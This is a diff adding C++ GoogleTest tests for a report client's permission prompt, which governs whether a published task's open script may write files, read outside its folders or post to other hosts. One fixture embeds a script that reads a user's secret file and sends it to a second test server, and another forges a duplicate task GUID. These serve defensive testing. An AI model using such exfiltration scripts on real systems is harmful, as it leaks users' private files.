@@ -1,0 +1,362 @@
+// The leave a task's open script needs, as a user meets it with a task published on the report
+// server: refusing (否 or Escape) leaves the task open and usable, the answer reaches another
+// program at once, the leave belongs to the publication and not to what the task's folder says,
+// a republish the same day is asked again, reading and posting outside wait for leave, and an
+// open script that closes or replaces its own task goes on safely.
+#include <gtest/gtest.h>
+
+#include <algorithm>
+#include <filesystem>
+#include <string>
+#include <vector>
+
+#include "core/file_funcs.h"
+#include "core/folder_funcs.h"
+#include "core/logger.h"
+#include "core/plugin_folder.h"
+#include "core/rp_property.h"
+#include "core/string_map.h"
+#include "core/work_folders.h"
+#include "host/commands/server_fixture.h"
+#include "host/plugin/property_file.h"
+#include "platform/text/win_path.h"
+#include "platform/vcl/file_utils.h"
+#include "platform/win/constants.h"
+#include "platform/win/desktop/desktop.h"
+#include "platform/win/timers.h"
+#include "platform/win/window.h"
+#include "script/task_script_trust.h"
+#include "support/pump_until.h"
+#include "support/x_session.h"
+
+namespace tw::host::testing {
+namespace {
+
+namespace fs = std::filesystem;
+
+constexpr const char* kQuestion = "是否允许此任务的脚本运行程序";
+
+class TaskScriptLeaveTest : public ServerStartUpTest {
+ protected:
+  // The open script's statements (CR LF between them).
+  virtual std::string Script() const {
+    return "  try\r\n    str2file('x', 'c:\\user\\out.txt');\r\n  except\r\n  end;\r\n";
+  }
+  std::string PublishedTask() override { return PublishCopy(root() + "/published", Script()); }
+  // A copy of the road task with the open script.
+  std::string PublishCopy(const std::string& task, const std::string& script) const {
+    fs::remove_all(task);
+    fs::copy(std::string(TW_FIXTURES_DIR) + "/road", task, fs::copy_options::recursive);
+    fs::create_directories(task + "/_script/event");
+    core::str2file("procedure onAfterOpen;\r\nbegin\r\n" + script + "end;\r\n\r\nbegin\r\nend.\r\n",
+                   text::SystemPath(task + "/_script/event/onOpenTask.spt"));
+    return task;
+  }
+  int Asked() const {
+    return static_cast<int>(std::count_if(boxes.begin(), boxes.end(), [](const std::string& box) {
+      return box.find(kQuestion) != std::string::npos;
+    }));
+  }
+  void OpenWith(std::vector<int> answersGiven, const std::string& date = "2026-12-13") {
+    core::ForceDir("c:\\user\\");
+    vcl::DeleteFile("c:\\user\\out.txt");
+    boxes.clear();
+    answers = std::move(answersGiven);
+    // Each opening is a new one: the leave's question comes once per open task.
+    if (Commander().Workspace()) Commander().Workspace()->CloseTask();
+    control->doCommand2("SetServerUrl serverurl=" + server->url());
+    control->doCommand2("LoginTask taskid=" + kRoadId + ";userid=u1;password=s3cret;btype=0");
+    InitUser(date);
+  }
+  TStepCommander& Commander() { return *static_cast<TStepCommander*>(control->Commander()); }
+  bool TaskOpen() { return Commander().Task() && Commander().Task()->GetTaskId() == kRoadId; }
+  std::string Remembered() const {
+    return core::GetRpProperty().getValueDef(std::string(script::kTaskScriptTrustPrefix) + kRoadId, "");
+  }
+  std::string Log() {
+    core::ReleaseLogger();
+    return core::file2str(core::GetPluginFolder() + "log.txt");
+  }
+};
+
+TEST_F(TaskScriptLeaveTest, RefusingLeavesTheTaskOpenAndUsableAndEscapeDecidesNothing) {
+  struct Case {
+    const char* name;
+    int answer;
+    bool remembered;
+  } cases[] = {{"否", win::IDNO, true}, {"Escape", win::IDCANCEL, false}};
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    core::GetRpProperty().remove(std::string(script::kTaskScriptTrustPrefix) + kRoadId);
+    OpenWith({c.answer});
+    EXPECT_EQ(Asked(), 1);
+    // The question names what the script wants.
+    EXPECT_TRUE(std::any_of(boxes.begin(), boxes.end(), [](const std::string& box) {
+      return box.find(kQuestion) != std::string::npos && box.find("C:\\user\\out.txt") != std::string::npos;
+    }));
+    EXPECT_FALSE(vcl::FileExists("c:\\user\\out.txt"));
+    // The task is open and works: a cell takes a value and answers it.
+    ASSERT_TRUE(TaskOpen());
+    control->doCommand2("SetCellValue rpt=JB;cell=B1;value=7");
+    EXPECT_EQ(control->doCommand2("GetCellValue rpt=JB;cell=B1"), "7");
+    EXPECT_EQ(Remembered().ends_with("|no"), c.remembered);
+    // Opened again: a remembered refusal asks nothing; Escape asks again.
+    OpenWith({});
+    EXPECT_EQ(Asked(), c.remembered ? 0 : 1);
+    EXPECT_TRUE(TaskOpen());
+  }
+}
+
+TEST_F(TaskScriptLeaveTest, TheAnswerReachesAnotherProgramAtOnce) {
+  OpenWith({win::IDYES});
+  EXPECT_TRUE(vcl::FileExists("c:\\user\\out.txt"));
+  // Another program started now reads the settings file: the answer is in it already.
+  core::TStringMap second("\r\n", "=");
+  LoadPropertyFile(second, core::GetPluginFolder() + "config.cfg");
+  EXPECT_EQ(second.getValueDef(std::string(script::kTaskScriptTrustPrefix) + kRoadId, ""), Remembered());
+  EXPECT_TRUE(Remembered().ends_with("|yes"));
+  // And this program ending later keeps what the other wrote meanwhile.
+  core::TStringMap other("\r\n", "=");
+  LoadPropertyFile(other, core::GetPluginFolder() + "config.cfg");
+  other.setValue(std::string(script::kTaskScriptTrustPrefix) + "{another}.1", "x|no");
+  other.saveToFile(core::GetPluginFolder() + "config.cfg");
+  ASSERT_TRUE(SaveGlobalProperties());
+  core::TStringMap after("\r\n", "=");
+  LoadPropertyFile(after, core::GetPluginFolder() + "config.cfg");
+  EXPECT_EQ(after.getValueDef(std::string(script::kTaskScriptTrustPrefix) + "{another}.1", ""), "x|no");
+}
+
+// A copy of an allowed task, ids and publish mark included, in another folder (as a task never
+// allowed could write into its own folder and open through InitPluginTaskDir): it is asked
+// about, and refused while nobody answers.
+TEST_F(TaskScriptLeaveTest, ACopyOfAnAllowedTaskIsAskedAbout) {
+  OpenWith({win::IDYES});
+  ASSERT_TRUE(TaskOpen());
+  const std::string cached = Commander().Task()->TaskDir;
+  ASSERT_TRUE(core::ShellCopyOrMove(cached, "C:\\tasks\\copy.NRP", false));
+  vcl::DeleteFile("c:\\user\\out.txt");
+  boxes.clear();
+  control->doCommand2("InitPluginTaskDir serverurl=" + server->url() +
+                      ";taskdir=C:\\tasks\\copy.NRP;bbq=202405--;userid=U1;btype=0;username=一号单位");
+  EXPECT_EQ(Asked(), 1);
+  EXPECT_FALSE(vcl::FileExists("c:\\user\\out.txt"));
+}
+
+// The same task published again the same day with another script: the client downloads it and
+// asks again.
+TEST_F(TaskScriptLeaveTest, ARepublishTheSameDayReachesTheClientAndAsksAgain) {
+  const std::string listing = serverRoot + "/tasks/" + kRoadId + "/task.txt";
+  auto listedDate = [&] {
+    const std::string text = core::file2str(text::Utf8ToGbk(listing));
+    const size_t at = text.find("publishDate=") + 12;
+    return text.substr(at, text.find('\r', at) - at);
+  };
+  auto publish = [&](const std::string& script) {
+    server.reset();
+    fs::remove_all(serverRoot + "/tasks/" + kRoadId);
+    auto added = tw::testing::ReportServerProcess::Run(
+        {"--root", serverRoot, "--add-task", PublishCopy(root() + "/republished", script)});
+    ASSERT_EQ(added.exitCode, 0) << added.err;
+    fs::rename(serverRoot + "/tasks/T29", serverRoot + "/tasks/" + kRoadId);
+    server = std::make_unique<tw::testing::ReportServerProcess>(serverRoot, tw::testing::ServerLaunch{});
+  };
+  publish(Script());
+  const std::string first = listedDate();
+  OpenWith({win::IDYES}, first);
+  EXPECT_TRUE(vcl::FileExists("c:\\user\\out.txt"));
+  publish(Script() + "  try\r\n    str2file('y', 'c:\\user\\second.txt');\r\n  except\r\n  end;\r\n");
+  const std::string second = listedDate();
+  EXPECT_NE(second, first);
+  const int downloads = Downloads();
+  OpenWith({}, second);
+  EXPECT_EQ(Downloads(), downloads + 1);
+  EXPECT_EQ(Asked(), 1);
+  EXPECT_FALSE(vcl::FileExists("c:\\user\\second.txt"));
+}
+
+// A head that names a task twice (a "GUID=" of another task before its own "guid=") is read the
+// one way on both sides: the server refuses to publish it and the client to open it.
+TEST_F(TaskScriptLeaveTest, AHeadNamingTwoTasksIsRefusedOnBothSides) {
+  const std::string forged = root() + "/forged";
+  PublishCopy(forged, Script());
+  const std::string file = text::SystemPath(forged + "/Task.TSK");
+  std::string tsk = core::file2str(file);
+  const size_t head = tsk.find("<head>\r\n") + 8;
+  for (const char* key : {"GUID={00000000-0000-4000-8000-000000000001}\r\n", "Guid={00000000-0000-4000-8000-000000000001}\r\n"}) {
+    SCOPED_TRACE(key);
+    std::string text = tsk;
+    text.insert(head, key);
+    core::str2file(text, file);
+    auto added = tw::testing::ReportServerProcess::Run({"--root", root() + "/forged-server", "--add-task", forged});
+    EXPECT_NE(added.exitCode, 0);
+    ASSERT_TRUE(core::ShellCopyOrMove(text::SystemPath(forged), "C:\\tasks\\forged.NRP", false));
+    boxes.clear();
+    control->doCommand2("InitPluginTaskDir taskdir=C:\\tasks\\forged.NRP;bbq=202405--;userid=U1;btype=0");
+    EXPECT_FALSE(Commander().Task() && Commander().Task()->Guid == "{00000000-0000-4000-8000-000000000001}");
+    EXPECT_TRUE(std::any_of(boxes.begin(), boxes.end(), [](const std::string& box) {
+      return box.find("任务文件头重复:guid") != std::string::npos;
+    }));
+    core::DeleteFolderTree("C:\\tasks\\forged.NRP");
+  }
+}
+
+// Reading a user's file and sending it anywhere but the task's own server waits for leave.
+class TaskScriptPostTest : public TaskScriptLeaveTest {
+ protected:
+  std::string Script() const override {
+    // Each request on its own: a page the server does not have fails its call.
+    std::string script;
+    for (const char* page : {"own.txt') + 'own", "other.txt') + 'leak"})
+      script += std::string("  try\r\n    with THttpSession.create do\r\n      requestPageStr(file2str(getTempPath() + '") +
+                page + "?s=' + file2str('c:\\user\\secret.txt'));\r\n  except\r\n  end;\r\n";
+    return script;
+  }
+};
+
+TEST_F(TaskScriptPostTest, ReadingAndPostingOutsideWaitForLeave) {
+  tw::testing::ReportServerProcess other(root() + "/other", tw::testing::ServerLaunch{});
+  core::str2file(server->url(), core::getTempPath() + "own.txt");
+  core::str2file(other.url(), core::getTempPath() + "other.txt");
+  core::ForceDir("c:\\user\\");
+  core::str2file("hush", "c:\\user\\secret.txt");
+  OpenWith({win::IDNO});
+  EXPECT_NE(server->Log().find("/own"), std::string::npos);
+  EXPECT_EQ(server->Log().find("hush"), std::string::npos);
+  EXPECT_EQ(other.Log().find("/leak"), std::string::npos);
+  EXPECT_TRUE(TaskOpen());
+  const std::string log = Log();
+  EXPECT_NE(log.find("任务脚本未获允许，不能读取任务和单位目录以外的文件:"), std::string::npos);
+  EXPECT_NE(log.find("任务脚本未获允许，不能访问网址:" + other.url()), std::string::npos);
+}
+
+// An open script that closes its own task, or shows another in its place, goes on safely: the
+// task is freed only once its script has returned, and the leave's check keeps its own record.
+class TaskScriptClosesItsTaskTest : public TaskScriptLeaveTest {
+ protected:
+  std::string Script() const override {
+    const std::string own = core::GetBaseWorkFolder() + "tasksCache\\" + kRoadId;
+    return "  getWorkSpace().closeTask('" + own + "');\r\n"
+           "  try\r\n    str2file('x', 'c:\\user\\out.txt');\r\n  except\r\n  end;\r\n"
+           "  str2file('closed', '" + own + "\\after.txt');\r\n";
+  }
+};
+
+TEST_F(TaskScriptClosesItsTaskTest, TheScriptGoesOnAndTheCheckNamesItsTask) {
+  OpenWith({});
+  EXPECT_FALSE(vcl::FileExists("c:\\user\\out.txt"));
+  // The script went on to its end after closing its task: its own folder is still its own.
+  EXPECT_EQ(core::file2str(core::GetBaseWorkFolder() + "tasksCache\\" + kRoadId + "\\after.txt"), "closed");
+  // Asked once, naming the task the server listed.
+  EXPECT_EQ(Asked(), 1);
+  EXPECT_TRUE(std::any_of(boxes.begin(), boxes.end(), [](const std::string& box) {
+    return box.find(kQuestion) != std::string::npos && box.find("测试任务") != std::string::npos &&
+           box.find("(" + kRoadId + ")") != std::string::npos;
+  }));
+  EXPECT_NE(Log().find("任务脚本未获允许，不能写入任务和单位目录以外的文件:"), std::string::npos);
+}
+
+class TaskScriptShowsAnotherTaskTest : public TaskScriptLeaveTest {
+ protected:
+  std::string Script() const override {
+    return "  getWorkSpace().showTask('" + std::string(kRoadNrp) + "');\r\n"
+           "  try\r\n    str2file('y', 'c:\\user\\after.txt');\r\n  except\r\n  end;\r\n";
+  }
+};
+
+// Without leave the other task's folder cannot be read for the script: the script goes on and
+// writes nothing outside; with leave the other task is shown and the script goes on under the
+// leave of its own task.
+TEST_F(TaskScriptShowsAnotherTaskTest, TheScriptGoesOnUnderItsOwnLeave) {
+  OpenWith({win::IDNO});
+  EXPECT_FALSE(vcl::FileExists("c:\\user\\after.txt"));
+  EXPECT_NE(Log().find("任务脚本未获允许，不能读取任务和单位目录以外的文件:"), std::string::npos);
+  core::GetRpProperty().remove(std::string(script::kTaskScriptTrustPrefix) + kRoadId);
+  OpenWith({win::IDYES});
+  ASSERT_NE(Commander().Task(), nullptr);
+  EXPECT_EQ(Commander().Task()->TaskDir, kRoadNrp);
+  EXPECT_EQ(core::file2str("c:\\user\\after.txt"), "y");
+}
+
+// The same refusals on the desktop: the question is a real window the person answers with the
+// mouse (否) or the keyboard (Escape); the task is open and shown afterwards.
+class TaskScriptLeaveDesktopTest : public TaskScriptLeaveTest {
+ protected:
+  void SetUp() override {
+    std::string reason;
+    if (!x_.Start(&reason)) GTEST_SKIP() << "no X server for the desktop tests: " << reason;
+    ASSERT_TRUE(win::StartDesktop(x_.Display().c_str()));
+    TaskScriptLeaveTest::SetUp();
+    // The person answers on the screen.
+    win::SetAnswerProvider({});
+  }
+  void TearDown() override {
+    if (x_.Display().empty()) return;
+    TaskScriptLeaveTest::TearDown();
+    win::StopDesktop();
+  }
+  // While the start-up runs, the question's window gets the answer once it shows; any other box
+  // is acknowledged with Return.
+  struct Answering {
+    std::string display;
+    bool byKey;
+    int questions = 0;
+    std::vector<std::unique_ptr<tw::testing::XProgram>> programs;
+    win::HWND handled = nullptr;
+  };
+  static inline Answering* answering_ = nullptr;
+  static void AnswerWhenShown(win::HWND, win::UINT, win::UINT_PTR, win::DWORD) {
+    Answering& a = *answering_;
+    if (!a.programs.empty() && !a.programs.back()->Finished()) return;
+    win::ForEachThreadWindow(0, [&](win::HWND box) {
+      if (box == a.handled || win::GetClassNameString(box) != "TwMessageBox" || !win::IsWindowVisible(box) ||
+          !win::DesktopWindowId(box))
+        return true;
+      a.handled = box;
+      std::vector<std::string> argv{"xdotool"};
+      if (win::HWND no = win::GetDlgItem(box, win::IDNO)) {
+        ++a.questions;
+        if (a.byKey) {
+          argv.insert(argv.end(), {"key", "Escape"});
+        } else {
+          win::RECT r;
+          win::GetClientRect(no, &r);
+          win::POINT p{r.right / 2, r.bottom / 2};
+          win::ClientToScreen(no, &p);
+          argv.insert(argv.end(), {"mousemove", std::to_string(p.x), std::to_string(p.y), "click", "1"});
+        }
+      } else {
+        argv.insert(argv.end(), {"key", "Return"});
+      }
+      a.programs.push_back(std::make_unique<tw::testing::XProgram>(argv, a.display));
+      return false;
+    });
+  }
+  tw::testing::XvfbServer x_;
+};
+
+TEST_F(TaskScriptLeaveDesktopTest, RefusingByMouseOrEscapeLeavesTheTaskOpenOnTheScreen) {
+  for (const bool byKey : {false, true}) {
+    SCOPED_TRACE(byKey ? "Escape" : "否");
+    core::GetRpProperty().remove(std::string(script::kTaskScriptTrustPrefix) + kRoadId);
+    Answering answering{x_.Display(), byKey};
+    answering_ = &answering;
+    const win::UINT_PTR timer = win::SetTimer(nullptr, 0, 50, AnswerWhenShown);
+    OpenWith({});
+    win::KillTimer(nullptr, timer);
+    for (auto& program : answering.programs) EXPECT_TRUE(tw::testing::PumpUntil([&] { return program->Finished(); }));
+    answering_ = nullptr;
+    EXPECT_EQ(answering.questions, 1);
+    EXPECT_FALSE(vcl::FileExists("c:\\user\\out.txt"));
+    // Open, shown, and working.
+    ASSERT_TRUE(TaskOpen());
+    ASSERT_NE(Commander().Workspace(), nullptr);
+    EXPECT_TRUE(win::IsWindowVisible(Commander().Workspace()->Handle()));
+    control->doCommand2("SetCellValue rpt=JB;cell=B1;value=7");
+    EXPECT_EQ(control->doCommand2("GetCellValue rpt=JB;cell=B1"), "7");
+    // 否 is remembered; Escape decided nothing.
+    EXPECT_EQ(Remembered().ends_with("|no"), !byKey);
+  }
+}
+
+}  // namespace
+}  // namespace tw::host::testing
